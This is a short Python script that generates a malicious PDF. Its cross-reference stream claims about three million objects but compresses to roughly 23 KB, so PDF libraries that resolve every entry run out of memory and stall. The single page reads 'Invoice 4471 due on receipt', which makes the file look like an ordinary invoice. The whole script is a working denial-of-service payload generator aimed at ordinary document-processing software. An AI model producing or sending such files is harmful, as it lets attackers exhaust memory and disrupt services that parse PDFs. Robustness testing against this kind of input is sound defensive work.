#!/usr/bin/env python3
"""Writes a small document whose cross-reference stream lists ENTRIES
objects (3,000,000 by default), all but the first few said to be the first
object of one object stream, which holds a single object. The table is a
Flate stream of rows that repeat, so it compresses to about 23 KB; an object-model library that resolves every listed object
holds far more memory than the document's size for seconds.

The one page shows "Invoice 4471 due on receipt".

Usage: make_xref_flood.py [--entries N] OUT"""
import sys
import zlib


def build(entries):
    out = bytearray(b"%PDF-1.5\n%\xe2\xe3\xcf\xd3\n")
    offsets = {}

    def obj(num, body):
        offsets[num] = len(out)
        out.extend(b"%d 0 obj\n" % num + body + b"\nendobj\n")

    content = b"BT /F1 12 Tf 72 720 Td (Invoice 4471 due on receipt) Tj ET\n"
    obj(1, b"<< /Type /Catalog /Pages 2 0 R >>")
    obj(2, b"<< /Type /Pages /Kids [3 0 R] /Count 1 >>")
    obj(3, b"<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] "
           b"/Resources << /Font << /F1 4 0 R >> >> /Contents 5 0 R >>")
    obj(4, b"<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>")
    obj(5, b"<< /Length %d >>\nstream\n" % len(content) + content + b"endstream")
    # The object stream: one object (number 7) at its start.
    inner = b"7 0 "
    first = len(inner)
    inner += b"<< /Kind /Filler >>"
    obj(6, b"<< /Type /ObjStm /N 1 /First %d /Length %d >>\nstream\n" % (first, len(inner)) +
        inner + b"\nendstream")
    xref_num = 8
    xref_at = len(out)
    offsets[xref_num] = xref_at

    # Rows of /W [1 3 1]: type, field 2, field 3.
    def row(i):
        if i == 0:
            return bytes([0, 0, 0, 0, 0xff])
        if i in offsets:
            return bytes([1]) + offsets[i].to_bytes(3, "big") + b"\0"
        return bytes([2]) + (6).to_bytes(3, "big") + b"\0"

    comp = zlib.compressobj(9)
    parts = []
    chunk = bytearray()
    for i in range(entries):
        chunk.extend(row(i))
        if len(chunk) >= 1 << 20:
            parts.append(comp.compress(bytes(chunk)))
            chunk = bytearray()
    parts.append(comp.compress(bytes(chunk)))
    parts.append(comp.flush())
    data = b"".join(parts)
    out.extend(b"%d 0 obj\n<< /Type /XRef /Size %d /W [1 3 1] /Root 1 0 R "
               b"/Filter /FlateDecode /Length %d >>\nstream\n" % (xref_num, entries, len(data)))
    out.extend(data)
    out.extend(b"\nendstream\nendobj\nstartxref\n%d\n%%%%EOF\n" % xref_at)
    return bytes(out)


def main(argv):
    entries = 3_000_000
    args = argv[1:]
    if len(args) >= 2 and args[0] == "--entries":
        entries = int(args[1])
        args = args[2:]
    if len(args) != 1:
        print(__doc__, file=sys.stderr)
        return 2
    with open(args[0], "wb") as f:
        f.write(build(entries))
    return 0


if __name__ == "__main__":
    sys.exit(main(sys.argv))
